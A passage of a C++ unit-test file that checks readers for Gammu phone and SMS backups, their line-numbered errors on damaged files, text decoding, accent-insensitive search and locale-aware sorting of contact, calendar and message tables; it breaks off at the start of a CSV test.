// The phone-data readers on files the real tool wrote (tests/data/phonedata,
// see make-fixtures.sh there), their errors, and the tables, CSV and text
// the phone-data window builds on them.
#include <gtest/gtest.h>
#include <libical/ical.h>

#include <clocale>
#include <cstdlib>
#include <ctime>
#include <fstream>
#include <iterator>
#include <map>
#include <set>
#include <sstream>
#include <string>
#include <vector>

#include "core/phonedata/backup.h"
#include "core/phonedata/blocks.h"
#include "core/phonedata/csv.h"
#include "core/phonedata/details.h"
#include "core/phonedata/import_losses.h"
#include "core/phonedata/restore_check.h"
#include "core/phonedata/interchange.h"
#include "core/phonedata/sms_backup.h"
#include "core/phonedata/sms_places.h"
#include "core/phonedata/tables.h"
#include "core/phonedata/text.h"

namespace quorvel::phonedata {
namespace {

// Reads a fixture from the directory named by PHONEDATA_DIR in binary mode, so CR LF endings and
// non-UTF-8 bytes reach the readers unchanged. A missing file only records a failure through
// EXPECT_TRUE and returns an empty string, so the calling test goes on and fails at its own
// checks.
std::string Fixture(const std::string& name) {
  std::ifstream in(std::string(PHONEDATA_DIR) + "/" + name, std::ios::binary);
  EXPECT_TRUE(in) << name;
  return std::string((std::istreambuf_iterator<char>(in)), std::istreambuf_iterator<char>());
}

// Local times in the tests are UTC, so display forms are fixed.
class PhoneData : public ::testing::Test {
 protected:
  // Saves TZ and whether it was set at all, then forces UTC and calls tzset so that local display
  // forms such as "05:45" in the expectations hold on any machine; tzset is needed because the C
  // library reads TZ only when told to.
  void SetUp() override {
    const char* tz = std::getenv("TZ");
    savedTz_ = tz ? tz : "";
    hadTz_ = tz != nullptr;
    setenv("TZ", "UTC", 1);
    tzset();
  }
  // Puts TZ back as it was: unset again if it had been absent, rather than set to an empty string,
  // since an empty TZ and a missing one need not mean the same zone. tzset makes the restored zone
  // take effect for later tests.
  void TearDown() override {
    if (hadTz_)
      setenv("TZ", savedTz_.c_str(), 1);
    else
      unsetenv("TZ");
    tzset();
  }

 private:
  // The TZ value found at SetUp; meaningful only when hadTz_ is true.
  std::string savedTz_;
  // Tells an absent TZ from an empty one, so TearDown can restore either exactly.
  bool hadTz_ = false;
};

// Longer than 160 characters, so the fixture stores it as two linked parts (reference 0x87 in the
// expectations below).
const char kLong[] =
    "This is a long message that goes over one hundred and sixty characters, so the tool has to split it into two "
    "parts linked by a user data header: reference, part and total. End.";
// Cyrillic needs the Unicode coding, where 70 characters already overflow one part, so this text
// also comes as two parts (reference 0x8B).
const char kCyrillicLong[] =
    "Длинное сообщение на русском языке, которое не помещается в одну часть: семьдесят знаков в Юникоде мало. Конец.";

// The reader must give one Message per whole message, in file order, with the linked parts of
// kLong and kCyrillicLong already joined, so ten stored parts become the eight entries of the
// expected table.
TEST_F(PhoneData, SmsBackupOfTheRealToolGivesEveryMessageWithLinkedPartsJoined) {
  const std::vector<Message> messages = ReadSmsBackup(Fixture("sms.smsbackup"));
  struct Expected {
    int folder;
    MessageState state;
    const char* number;
    std::string text;
    const char* coding;
    int reference, parts;
  };
  // The file holds ten parts; the two two-part messages come out whole.
  const Expected expected[] = {
      {1, MessageState::kRead, "+420123456789", "Meeting moved to 3 pm. See you there!", "Default_No_Compression", -1,
       1},
      {1, MessageState::kUnread, "+420777000111", "Žluťoučký kůň úpěl ďábelské ódy", "Unicode_No_Compression", -1, 1},
      {1, MessageState::kRead, "+420123456789", kLong, "Default_No_Compression", 0x87, 2},
      {2, MessageState::kUnsent, "+420602000333", "Draft: call back later", "Default_No_Compression", -1, 1},
      {3, MessageState::kRead, "+79161234567", "Привет, как дела? 😀", "Unicode_No_Compression", -1, 1},
      {3, MessageState::kUnread, "+79161234567", kCyrillicLong, "Unicode_No_Compression", 0x8B, 2},
      {4, MessageState::kSent, "+420123456789", "On my way, \"quoted\", commas", "Default_No_Compression", -1, 1},
      {5, MessageState::kSent, "5555", "Two\nlines", "Default_No_Compression", -1, 1},
  };
  // Eight messages from ten parts; a reader that failed to join would give ten and stop the test
  // here.
  ASSERT_EQ(messages.size(), std::size(expected));
  for (std::size_t i = 0; i < messages.size(); ++i) {
    SCOPED_TRACE(i);
    const Message& m = messages[i];
    EXPECT_EQ(m.folder, expected[i].folder);
    EXPECT_EQ(m.state, expected[i].state);
    EXPECT_EQ(m.number, expected[i].number);
    EXPECT_EQ(m.text, expected[i].text);
    EXPECT_EQ(m.coding, expected[i].coding);
    EXPECT_EQ(m.reference, expected[i].reference);
    EXPECT_EQ(m.parts, expected[i].parts);
    // For every message of this fixture the parts read equal the parts announced, which is also
    // what Complete() must report below.
    EXPECT_EQ(m.totalParts, expected[i].parts);
    EXPECT_TRUE(m.Complete());
    // folderName stays empty until NameFolders is called with a folder listing, as a later test
    // does.
    EXPECT_TRUE(m.folderName.empty());
    ASSERT_TRUE(m.date.known);
  }
  // ToolText gives back the tool's own form with its Z, while Display gives the local minute form,
  // here UTC because of the fixture.
  EXPECT_EQ(messages[0].date.ToolText(), "20261214T054511Z");
  EXPECT_EQ(messages[0].date.Display(), "2026-12-14 05:45");
  EXPECT_EQ(messages[5].date.ToolText(), "20261214T054515Z");
  // The reader records the file line of each message; 5 for the first, after the header and
  // comment lines.
  EXPECT_EQ(messages[0].line, 5u);
  // Unicode() follows the Coding field: "Unicode_No_Compression" is true, "Default_No_Compression"
  // is false.
  EXPECT_TRUE(messages[1].Unicode());
  EXPECT_FALSE(messages[0].Unicode());
}

// The fixture's two-part message in the Latin alphabet, its sections cut out.
struct TwoParts {
  // head holds everything before the first message; first and second are the two sections of
  // kLong, each with its own header line.
  std::string head, first, second;
};
// Sections 002 and 003 hold the two parts of kLong, the third message; each part runs from its
// header to the next section's header, so the cut pieces can be put together again in any order.
TwoParts SplitTwoParts(const std::string& file) {
  const std::size_t a = file.find("[SMSBackup002]"), b = file.find("[SMSBackup003]"), c = file.find("[SMSBackup004]");
  return {file.substr(0, file.find("[SMSBackup000]")), file.substr(a, b - a), file.substr(b, c - b)};
}

// Builds files with the parts of kLong reordered, repeated or missing; each must still give
// exactly one message.
TEST_F(PhoneData, LinkedPartsJoinInTheirOrderWhateverTheFileOrder) {
  const TwoParts p = SplitTwoParts(Fixture("sms.smsbackup"));
  struct Case {
    std::string file;
    std::string text;
    int parts;
  };
  // Case 1 reverses the parts, case 2 repeats the first, and case 3 keeps only the second, which
  // yields its own text, one part of two and Complete() false.
  const Case cases[] = {
      {p.head + p.second + p.first, kLong, 2},
      {p.head + p.first + p.first + p.second, kLong, 2},  // a part twice is taken once
      {p.head + p.second, "e, part and total. End.", 1},  // the first is missing
  };
  for (const Case& c : cases) {
    const std::vector<Message> m = ReadSmsBackup(c.file);
    ASSERT_EQ(m.size(), 1u);
    EXPECT_EQ(m[0].text, c.text);
    EXPECT_EQ(m[0].parts, c.parts);
    EXPECT_EQ(m[0].totalParts, 2);
    EXPECT_EQ(m[0].Complete(), c.parts == 2);
  }
  // Same reference from another number: two messages, not one.
  std::string other = p.second;
  // 15 is the length of "\"+420123456789\"", the number with its quotes; the second part now comes
  // from another sender.
  other.replace(other.find("\"+420123456789\""), 15, "\"+420999999999\"");
  // Erases from NumberUnicode up to the Name line so that only the changed 8-bit number is left
  // for the reader to take.
  other.erase(other.find("NumberUnicode"), other.find("Name =") - other.find("NumberUnicode"));
  // Same reference, different number: the parts must not be joined, so the result is two
  // incomplete messages.
  EXPECT_EQ(ReadSmsBackup(p.head + p.first + other).size(), 2u);
}

TEST_F(PhoneData, SmsBackupWithCommentsAloneHoldsNoMessage) {
  // A file of only comment lines holds no message and is no error, unlike an empty file, which the
  // next test expects to throw.
  EXPECT_TRUE(ReadSmsBackup("; This file format was designed for Gammu\n; Saved 20261214T054515\n").empty());
}

// Every damaged file must throw one FormatError whose text contains the expected words and whose
// Line() gives the line named; 0 stands for faults of the whole file, such as an empty one.
TEST_F(PhoneData, DamagedSmsBackupsGiveOneErrorNamingTheLine) {
  const std::string good = Fixture("sms.smsbackup");
  struct Case {
    std::string file;
    std::size_t line;
    const char* words;
  };
  std::string badHex = good;
  // The +9 skips "Text00 = " (nine characters) so the first four hex digits "004D" become "00ZZ",
  // which is not hexadecimal.
  badHex.replace(badHex.find("Text00 = 004D") + 9, 4, "00ZZ");
  std::string oddHex = good;
  // Replacing four digits with three leaves a hex count that is not a multiple of four, so no
  // whole UTF-16 unit can be formed from it.
  oddHex.replace(oddHex.find("Text00 = 004D") + 9, 4, "004");
  std::string badDate = good;
  // 16 is the length of the tool's time form; the dashed form with a space is not accepted as a
  // date.
  badDate.replace(badDate.find("20261214T054511Z"), 16, "2026-12-14 05:45");
  std::string badState = good;
  // 12 is the length of "State = Read"; "Lost" is none of the states the reader knows.
  badState.replace(badState.find("State = Read"), 12, "State = Lost");
  std::string badFolder = good;
  // 10 is the length of "Folder = 1"; a folder must be a number.
  badFolder.replace(badFolder.find("Folder = 1"), 10, "Folder = x");
  const Case cases[] = {
      {"", 0, "the file is empty"},
      {std::string("\x89PNG\r\n\x1a\n\0\0", 10), 1, "line 1 is neither a [section] nor"},
      {"Number = \"1\"\n[SMSBackup000]\n", 1, "line 1 comes before the first message"},
      {"; c\n[SMSBackup000]\nState = Read\n[Checksum]\n", 4, "line 4 starts a section [Checksum]"},
      {badHex, 14, "line 14 holds a text that is not UTF-16"},
      {oddHex, 14, "line 14 holds a text that is not UTF-16"},
      {badDate, 8, "line 8 holds \"2026-12-14 05:45\", which is no date"},
      {badState, 9, "line 9 holds the state \"Lost\""},
      {badFolder, 16, "line 16 holds a folder that is no number"},
      {Fixture("phone-8bit.backup"), 3,
       "This is a backup of the phone's contacts, calendar and to-do list, not an SMS"},
  };
  for (const Case& c : cases) {
    try {
      ReadSmsBackup(c.file);
      ADD_FAILURE() << "no error for: " << c.words;
    } catch (const FormatError& e) {
      EXPECT_NE(std::string(e.what()).find(c.words), std::string::npos) << e.what();
      EXPECT_EQ(e.Line(), c.line) << e.what();
    }
  }
  // A file that cannot be opened is reported as a FormatError as well, so callers catch one
  // exception type for every failure.
  EXPECT_THROW(ReadSmsBackupFile("/nonexistent/sms.smsbackup"), FormatError);
}

// A contact as one line, so both forms of the backup can be compared whole.
std::string Summary(const Contact& c) {
  // Puts memory, location, display name, the three raw name fields in brackets, every number with
  // its label, e-mails, note and URL on one line, so a single string comparison checks a contact
  // whole; "SIM 2 Mama [||Mama]" shows a SIM entry with only a name.
  std::string s = (c.memory == ContactMemory::kSim ? "SIM " : "Phone ") + std::to_string(c.location) + " " +
                  c.DisplayName() + " [" + c.firstName + "|" + c.lastName + "|" + c.name + "]";
  for (const ContactNumber& n : c.numbers) s += " " + n.Label() + "=" + n.number;
  for (const std::string& e : c.emails) s += " <" + e + ">";
  if (!c.note.empty()) s += " note:" + c.note;
  if (!c.url.empty()) s += " url:" + c.url;
  return s;
}

// The tool writes a backup either with UTF-16 twins of its texts or in 8 bits alone; both fixtures
// hold the same data and must read to the same contacts, calendar and to-do list.
TEST_F(PhoneData, BothFormsOfTheRealToolsBackupReadTheSame) {
  const PhoneBackup unicode = ReadBackup(Fixture("phone-unicode.backup"));
  const PhoneBackup eightBit = ReadBackup(Fixture("phone-8bit.backup"));
  EXPECT_TRUE(unicode.unicode);
  EXPECT_FALSE(eightBit.unicode);
  for (const PhoneBackup* b : {&unicode, &eightBit}) {
    EXPECT_EQ(b->phone, "Gammu Dummy (unknown) 1.42.0");
    EXPECT_EQ(b->imei, "999999999999999");
    // rfind with position 0 matches only at the start, so this checks that creator begins with
    // that text.
    EXPECT_EQ(b->creator.rfind("Gammu 1.42.0", 0), 0u);
    EXPECT_TRUE(b->created.known);
  }
  const std::vector<std::string> contacts = {
      "Phone 1 Jan Novák [Jan|Novák|] Mobile=+420777000111 Work=+420222333444 Home=+420222999888 "
      "<jan.novak@example.cz> note:Met at the conference, likes \"tea\", coffee, too",
      "Phone 2 Мария Иванова [Мария|Иванова|] Mobile=+79161234567 <maria@example.ru>",
      "Phone 3 Pizza Napoli [|Pizza Napoli|] Work=+390612345678 Fax=+390612345679 url:http://pizza.example.it/",
      "Phone 4 Jürgen Weiß [Jürgen|Weiß|] Home=+4930123456 General=+4930999999 "
      "note:First line\nsecond line; semi, comma \\ backslash",
      "SIM 1 Bob Smith [Bob|Smith|] Mobile=+441632960123",
      "SIM 2 Mama [||Mama] General=+420602000333",
  };
  for (const PhoneBackup* b : {&unicode, &eightBit}) {
    ASSERT_EQ(b->contacts.size(), contacts.size());
    for (std::size_t i = 0; i < contacts.size(); ++i) EXPECT_EQ(Summary(b->contacts[i]), contacts[i]);
    ASSERT_EQ(b->calendar.size(), 5u);
    ASSERT_EQ(b->todos.size(), 4u);
    // Each 8-bit calendar entry is compared with the Unicode form's entry at the same index: text,
    // place and start second.
    for (std::size_t i = 0; i < 5; ++i) {
      EXPECT_EQ(b->calendar[i].text, unicode.calendar[i].text);
      EXPECT_EQ(b->calendar[i].place, unicode.calendar[i].place);
      EXPECT_EQ(b->calendar[i].start.utcSeconds, unicode.calendar[i].start.utcSeconds);
    }
  }
  const CalendarEntry& review = unicode.calendar[0];
  EXPECT_EQ(review.kind, "Meeting");
  // The file escapes the comma, and the reader gives the plain comma back.
  EXPECT_EQ(review.text, "Project review, room 4");  // "\," in the Unicode form
  EXPECT_EQ(review.place, "Brno office");
  EXPECT_EQ(review.start.ToolText(), "20261215T090000Z");
  EXPECT_EQ(review.end.ToolText(), "20261215T103000Z");
  EXPECT_FALSE(review.alarm.known);
  EXPECT_EQ(unicode.calendar[2].kind, "Reminder");
  EXPECT_EQ(unicode.calendar[2].text, "Позвонить маме");
  // A reminder without a stop time keeps end.known false rather than inventing an end.
  EXPECT_FALSE(unicode.calendar[2].end.known);
  const CalendarEntry& dentist = unicode.calendar[3];
  EXPECT_EQ(dentist.alarm.ToolText(), "20261222T074500Z");
  EXPECT_FALSE(dentist.silentAlarm);
  EXPECT_EQ(unicode.calendar[4].kind, "Birthday");
  EXPECT_TRUE(unicode.calendar[4].repeats);
  EXPECT_FALSE(dentist.repeats);

  const struct {
    Priority priority;
    const char* text;
    bool completed;
  } todos[] = {{Priority::kHigh, "Buy a new charger", false},
               {Priority::kMedium, "Zálohovat telefon", true},
               {Priority::kLow, "Sort the photos", false},
               {Priority::kMedium, "Renew the insurance", false}};
  // Priorities, texts, completion and locations 1 to 4 must match in both forms.
  for (const PhoneBackup* b : {&unicode, &eightBit})
    for (std::size_t i = 0; i < std::size(todos); ++i) {
      EXPECT_EQ(b->todos[i].priority, todos[i].priority);
      EXPECT_EQ(b->todos[i].text, todos[i].text);
      EXPECT_EQ(b->todos[i].completed, todos[i].completed);
      EXPECT_EQ(b->todos[i].location, static_cast<int>(i) + 1);
    }
}

// A to-do text with no UTF-16 twin: valid UTF-8 bytes (C3 BC, C3 9F) are kept as they are, while
// bytes that are not valid UTF-8 (FC DF) are read as Latin-1; both give "Grüße".
TEST_F(PhoneData, EightBitTextWithoutItsUnicodeTwinIsTakenAsUtf8OrLatin1) {
  const std::string head = "[Backup]\r\nFormat = 1.05\r\n[TODO001]\r\nLocation = 1\r\nPriority = Low\r\nText = \"";
  EXPECT_EQ(ReadBackup(head + "Gr\xC3\xBC\xC3\x9F" + "e\"\r\n").todos.at(0).text, "Grüße");
  EXPECT_EQ(ReadBackup(head + "Gr\xFC\xDF" + "e\"\r\n").todos.at(0).text, "Grüße");
}

TEST_F(PhoneData, DamagedBackupsGiveOneErrorNamingTheLine) {
  const std::string unicode = Fixture("phone-unicode.backup");
  const std::string eightBit = Fixture("phone-8bit.backup");
  std::string badHex = eightBit;
  // The +21 skips "Entry00TextUnicode = " so its first four hex digits become "XYZW".
  badHex.replace(badHex.find("Entry00TextUnicode = 004A") + 21, 4, "XYZW");
  std::string badTime = eightBit;
  // The +12 skips "StartTime = " and replaces the eight date digits, giving month 13.
  badTime.replace(badTime.find("StartTime = 20261215T090000Z") + 12, 8, "20261315");
  struct Case {
    std::string file;
    std::size_t line;
    const char* words;
  };
  const Case cases[] = {
      {"", 0, "This is not a backup of gammu: the file is empty"},
      {unicode.substr(0, unicode.size() - 1), 0, "its Unicode form ends in the middle of a character"},
      {"Location = 1\r\n[Backup]\r\n", 1, "line 1 comes before the first [section]"},
      {"[Backup]\r\nthis is no entry\r\n", 2, "line 2 is neither a [section] nor"},
      {badHex, 14, "line 14 holds a text that is not UTF-16"},
      {badTime, 126, "line 126 holds \"20261315T090000Z\", which is no date"},
      {"[Settings]\r\nA = 1\r\n", 0, "it has neither a [Backup] section nor contacts"},
      {Fixture("sms.smsbackup"), 5, "This is an SMS backup, not a backup"},
  };
  for (const Case& c : cases) {
    try {
      ReadBackup(c.file);
      ADD_FAILURE() << "no error for: " << c.words;
    } catch (const FormatError& e) {
      EXPECT_NE(std::string(e.what()).find(c.words), std::string::npos) << e.what();
      EXPECT_EQ(e.Line(), c.line) << e.what();
    }
  }
  // As with SMS backups, a missing file also throws FormatError.
  EXPECT_THROW(ReadBackupFile("/nonexistent/phone.backup"), FormatError);
}

// FoldForSearch must lower case and strip accents without the C library's locale, which is "C"
// here; the assertion makes sure no earlier code changed it, as that would hide a dependence on
// the locale.
TEST_F(PhoneData, SearchFoldsCaseAndAccentsInEveryScriptWithoutALocale) {
  // The process runs in the "C" locale, as under wxGTK.
  ASSERT_STREQ(std::setlocale(LC_CTYPE, nullptr), "C");
  // Cases: Czech, German, Cyrillic and Greek letters lose case and accents; ẞ and ß become "ss",
  // the ligature ﬁ becomes "fi", a separate combining accent is dropped, and an emoji or an
  // invalid byte such as FF passes through unchanged.
  const std::pair<const char*, const char*> cases[] = {
      {"ABC xyz 123", "abc xyz 123"},
      {"ŽLUŤOUČKÝ KŮŇ", "zlutoucky kun"},
      {"Müller Zoë Novák", "muller zoe novak"},
      {"МАРИЯ Иванова Ёлка", "мария иванова елка"},
      {"ΑΘΉΝΑ", "αθηνα"},
      {"GRÜẞE Straße", "grusse strasse"},
      {"ﬁle", "file"},
      {"Cafe\u0301", "cafe"},  // an accent written as a mark of its own
      {"emoji 😀 stays", "emoji 😀 stays"},
      {"bad \xFF byte", "bad \xFF byte"},
  };
  for (const auto& [text, folded] : cases) EXPECT_EQ(FoldForSearch(text), folded) << text;
}

// Names, numbers and places as people write them, searched as people type.
TEST_F(PhoneData, SearchFindsNamesWithoutAccentsAndNumbersByTheirDigits) {
  // A two-column table; Filter returns the indices of rows in which each word of the query is
  // found in some cell after folding, and numbers match on their digits alone.
  Table table({{"Name"}, {"Number"}});
  table.AddRow({"Jan Novák", "+420 600 123 000"});
  table.AddRow({"Hans Müller", "(02) 555-1234"});
  table.AddRow({"Zoë Smith", "+44 20 7946 0000"});
  table.AddRow({"Žluťoučký kůň", "777888999"});
  table.AddRow({"Мария Иванова", "+7 495 123-45-67"});
  struct Case {
    const char* query;
    std::vector<std::size_t> rows;
  };
  // "+420-600-123" reduces to the digits 420600123 and finds row 0 despite its spaces;
  // "novakmuller" and "600123000 hans" find nothing because the pieces sit in different rows,
  // while "420 novak" finds row 0 with its two words in different cells.
  const Case cases[] = {
      {"novak", {0}},     {"NOVÁK", {0}},        {"muller", {1}},        {"zoe", {2}},      {"zlutoucky", {3}},
      {"Kůň", {3}},       {"иван", {4}},         {"ИВАНОВА мария", {4}}, {"420600", {0}},   {"420600123000", {0}},
      {"+420 600", {0}},  {"+420-600-123", {0}}, {"025551234", {1}},     {"555-1234", {1}}, {"4951234567", {4}},
      {"888", {3}},       {"novakmuller", {}},   {"600123000 hans", {}},  // every word in the same row
      {"420 novak", {0}}, {"20 7946", {2}},
  };
  for (const Case& c : cases) EXPECT_EQ(table.Filter(c.query), c.rows) << c.query;
}

// Texts sort in the order of the language they are read in: Czech puts
// "Č" after "C" and "Ch" after "H", German "Ä" with "A", Russian "Ё" with
// "Е"; without a language, in Unicode's common order, never by bytes.
TEST_F(PhoneData, TextsSortInTheOrderOfTheUsersLanguage) {
  // Each case gives a locale, the names in insertion order and the order Sorted must return; the
  // descending sort must be the exact reverse, which holds because no two names are equal.
  struct Case {
    const char* locale;
    std::vector<const char*> names;
    std::vector<const char*> sorted;
  };
  // In Czech "Chrudoš" falls between "Hana" and "Ivan"; in German "Ärger" sorts as "Arger" and so
  // before "Arzt", with "Mueller", "Muller" and "Müller" in that order; in "C", case and accents
  // only break ties, so "émile" comes before "Eva" because m sorts before v.
  const Case cases[] = {
      {"cs_CZ.UTF-8",
       {"Zoë", "Štěpán", "Čeněk", "Chrudoš", "Cyril", "Hana", "Šárka", "Adam", "Ivan"},
       {"Adam", "Cyril", "Čeněk", "Hana", "Chrudoš", "Ivan", "Šárka", "Štěpán", "Zoë"}},
      {"de_DE.UTF-8",
       {"Zoë", "Öl", "Müller", "Arzt", "Muller", "Ärger", "Ofen", "Mahler", "Mueller"},
       {"Ärger", "Arzt", "Mahler", "Mueller", "Muller", "Müller", "Ofen", "Öl", "Zoë"}},
      {"ru_RU.UTF-8",
       {"Яков", "Ёлка", "Иван", "Егор", "Анна", "Жанна"},
       {"Анна", "Егор", "Ёлка", "Жанна", "Иван", "Яков"}},
      {"C", {"émile", "Zoë", "zebra", "Eva", "Ábel"}, {"Ábel", "émile", "Eva", "zebra", "Zoë"}},
  };
  for (const Case& c : cases) {
    // Collation(locale) gives the table its sort order; the third argument of Sorted chooses the
    // direction, ascending when omitted.
    Table table({{"Name"}}, Collation(c.locale));
    for (const char* name : c.names) table.AddRow({name});
    std::vector<std::string> sorted;
    for (std::size_t row : table.Sorted(table.AllRows(), 0)) sorted.emplace_back(table.CellText(row, 0));
    EXPECT_EQ(sorted, std::vector<std::string>(c.sorted.begin(), c.sorted.end())) << c.locale;
    std::vector<std::string> reversed;
    for (std::size_t row : table.Sorted(table.AllRows(), 0, false)) reversed.emplace_back(table.CellText(row, 0));
    EXPECT_EQ(reversed, std::vector<std::string>(c.sorted.rbegin(), c.sorted.rend())) << c.locale;
  }
}

// The tables the window shows take the desktop's order when no catalog
// of the program speaks the language (as for Russian).
TEST_F(PhoneData, TheWindowsTablesTakeTheDesktopsOrder) {
  // Sets LC_ALL to Czech so that ContactsTable takes its sort locale from the environment, and
  // puts LC_ALL back at the end; only EXPECT checks come before the restore, so it is always
  // reached.
  const char* saved = std::getenv("LC_ALL");
  const std::string before = saved ? saved : "";
  setenv("LC_ALL", "cs_CZ.UTF-8", 1);
  Contact cyril, chrudos, hana;
  cyril.name = "Cyril";
  chrudos.name = "Chrudoš";
  hana.name = "Hana";
  const Table contacts = ContactsTable({chrudos, hana, cyril});
  EXPECT_EQ(SortLocale(), "cs_CZ.UTF-8");
  // Sorting column 2 (names) gives Cyril (row 2), Hana (row 1), Chrudoš (row 0): the Czech order,
  // not the byte order that would put "Ch" before "Cy".
  EXPECT_EQ(contacts.Sorted(contacts.AllRows(), 2), (std::vector<std::size_t>{2, 1, 0}));
  if (saved)
    setenv("LC_ALL", before.c_str(), 1);
  else
    unsetenv("LC_ALL");
}

// LongDate writes a day in the given locale's long form, English for an empty locale; ContactText
// turns the tool's field names into words and its dates into long dates.
TEST_F(PhoneData, DetailsNameTheToolsFieldsInWordsAndShowDatesAsDates) {
  std::int64_t seconds = 0;
  // ParseToolTime also accepts a time without the trailing Z.
  ASSERT_TRUE(ParseToolTime("19850412T000000", seconds));
  EXPECT_EQ(LongDate(seconds, ""), "April 12, 1985");
  EXPECT_EQ(LongDate(seconds, "de_DE.UTF-8"), "12. April 1985");
  EXPECT_EQ(LongDate(seconds, "cs_CZ.UTF-8"), "12. dubna 1985");

  const char* saved = std::getenv("LC_ALL");
  const std::string before = saved ? saved : "";
  // C.UTF-8 makes ContactText write English names and dates no matter which locale the machine
  // prefers.
  setenv("LC_ALL", "C.UTF-8", 1);
  Contact c;
  c.name = "Jan Novák";
  // "JobTitle" has a known name, "SomeField" is split at its capital into "Some Field", and both
  // date forms, the bare day and the full time with Z, must come out as long dates.
  c.others = {{"JobTitle", "Engineer"}, {"Date", "19850412"}, {"Date", "20260101T120000Z"}, {"SomeField", "x"}};
  const std::string text = ContactText(c);
  EXPECT_NE(text.find("Job title: Engineer\n"), std::string::npos) << text;
  EXPECT_NE(text.find("Date: April 12, 1985\n"), std::string::npos) << text;
  EXPECT_NE(text.find("Date: January 1, 2026\n"), std::string::npos) << text;
  EXPECT_NE(text.find("Some Field: x\n"), std::string::npos) << text;
  EXPECT_EQ(text.find("JobTitle"), std::string::npos) << text;
  EXPECT_EQ(text.find("19850412"), std::string::npos) << text;
  if (saved)
    setenv("LC_ALL", before.c_str(), 1);
  else
    unsetenv("LC_ALL");
}

// DecodeHexUtf16 reads four hex digits for each UTF-16 unit: a surrogate pair such as D83D DE00
// becomes one character, while a high surrogate followed by an ordinary unit, or a lone low
// surrogate, becomes the replacement character EF BF BD.
TEST_F(PhoneData, HexUtf16DecodesPairsAndReplacesLoneSurrogates) {
  const std::pair<const char*, const char*> cases[] = {
      {"", ""},
      {"0048006F", "Ho"},
      {"D83DDE00", "😀"},
      {"D83D0041",
       "\xEF\xBF\xBD"
       "A"},
      {"DE00", "\xEF\xBF\xBD"},
  };
  for (const auto& [hex, text] : cases) {
    std::string out;
    ASSERT_TRUE(DecodeHexUtf16(hex, out)) << hex;
    EXPECT_EQ(out, text) << hex;
  }
  std::string out;
  // A count of digits that is not a multiple of four, or a digit that is not hexadecimal, makes
  // the decoder return false.
  EXPECT_FALSE(DecodeHexUtf16("004", out));
  EXPECT_FALSE(DecodeHexUtf16("00G8", out));
}

TEST_F(PhoneData, ToolTimesAreCheckedDates) {
  Moment m;
  // Feb 29 of a leap year at 23:59:59 is one second before the next day's 1709251200, hence
  // 1709251199, and ToolText writes the same text back.
  EXPECT_TRUE(m.Parse("20240229T235959Z"));
  EXPECT_EQ(m.utcSeconds, 1709251199);
  EXPECT_EQ(m.ToolText(), "20240229T235959Z");
  EXPECT_TRUE(m.Parse("19700101T000000"));
  EXPECT_EQ(m.utcSeconds, 0);
  // Rejected: Feb 29 in 2023, month 13, hour 24, a dashed form, an empty string, a five-digit time
  // and a space in the date; each failure must leave known false.
  for (const char* bad : {"20230229T000000Z", "20241301T000000Z", "20240101T240000Z", "2024-01-01", "",
                          "20240101T00000Z", "2024010 T000000Z"}) {
    Moment untouched;
    EXPECT_FALSE(untouched.Parse(bad)) << bad;
    EXPECT_FALSE(untouched.known);
  }
}

TEST_F(PhoneData, TablesFilterInAnyCaseAndScriptAndSortByValue) {
  const PhoneBackup backup = ReadBackup(Fixture("phone-unicode.backup"));
  // Columns seen here: 0 the memory ("SIM"), 2 the name, 3 all numbers joined with "; " and
  // prefixed with their labels.
  const Table contacts = ContactsTable(backup.contacts);
  ASSERT_EQ(contacts.RowCount(), 6u);
  EXPECT_EQ(contacts.Columns()[2].title, "Name");
  EXPECT_EQ(contacts.CellText(0, 3), "Mobile: +420777000111; Work: +420222333444; Home: +420222999888");
  EXPECT_EQ(contacts.CellText(4, 0), "SIM");
  struct Case {
    const char* query;
    std::vector<std::size_t> rows;
  };
  // An empty query keeps every row; a query's words may stand anywhere in the row, in any order
  // and with extra spaces.
  const Case cases[] = {
      {"", {0, 1, 2, 3, 4, 5}},
      {"иванова", {1}},              // Cyrillic in another case
      {"NOVÁK", {0}},                // Czech
      {"  jan   example.cz ", {0}},  // every word, anywhere in the row
      {"sim mama", {5}},
      {"+4206", {5}},
      {"novákmobile", {}},  // no match across two cells
      {"weiss", {3}},       // "Weiß": German's sharp s is "ss"
      {"novak", {0}},       // without its accent
      {"777000111", {0}},
  };
  for (const Case& c : cases) EXPECT_EQ(contacts.Filter(c.query), c.rows) << c.query;

  // Sorting: text without regard to case, numbers by value, moments by
  // moment (unknown ones first), equal rows keeping their order.
  EXPECT_EQ(contacts.Sorted(contacts.AllRows(), 2), (std::vector<std::size_t>{4, 0, 3, 5, 2, 1}));
  // Descending by column 1 gives 3,2,1,5,0,4, which matches the contacts' locations (phone 1 to 4,
  // SIM 1 and 2): rows 1 and 5 share 2, and rows 0 and 4 share 1, and in each pair the earlier row
  // stays first, so the sort is stable and not merely reversed.
  EXPECT_EQ(contacts.Sorted(contacts.AllRows(), 1, false), (std::vector<std::size_t>{3, 2, 1, 5, 0, 4}));
  const Table calendar = CalendarTable(backup.calendar);
  EXPECT_EQ(calendar.CellText(0, 1), "2026-12-15 09:00");
  // By start, entry 1 comes before entry 0; by alarm, column 5, row 0, whose alarm is unknown,
  // leads and the dentist's row 3 comes last.
  EXPECT_EQ(calendar.Sorted(calendar.AllRows(), 1), (std::vector<std::size_t>{1, 0, 2, 3, 4}));
  EXPECT_EQ(calendar.Sorted(calendar.AllRows(), 5), (std::vector<std::size_t>{0, 1, 2, 4, 3}));
  const Table todo = TodoTable(backup.todos);
  // Priority sorts by rank, not text: descending gives High (0), Medium (1), Medium (3), Low (2),
  // whereas the words would sort "Medium" before "Low" before "High".
  EXPECT_EQ(todo.Sorted(todo.AllRows(), 0, false), (std::vector<std::size_t>{0, 1, 3, 2}));
  EXPECT_EQ(todo.CellText(1, 3), "Yes");
  EXPECT_EQ(todo.Filter("ZÁLOHOVAT"), (std::vector<std::size_t>{1}));

  const Table messages = MessagesTable(ReadSmsBackup(Fixture("sms.smsbackup")));
  // The parts column shows "2 of 2" only for linked messages and stays empty for single ones.
  EXPECT_EQ(messages.CellText(2, 5), "2 of 2");
  EXPECT_EQ(messages.CellText(0, 5), "");
  EXPECT_EQ(messages.CellText(1, 2), "Unread");
  EXPECT_EQ(messages.Filter("привет 😀"), (std::vector<std::size_t>{4}));
  // Sorting by date descending puts message 5 first, the one with the latest time.
  EXPECT_EQ(messages.Sorted(messages.AllRows(), 0, false).front(), 5u);  // the latest: saved last
}

TEST_F(PhoneData, CsvQuotesWhatNeedsItAndReadsBackTheSameCells) {
  std::string one;
  // Cells holding a comma, a quote (which is doubled), a line break or a leading space are quoted;
  // an empty cell stays bare, UTF-8 passes as it is, and the record ends with CR LF.
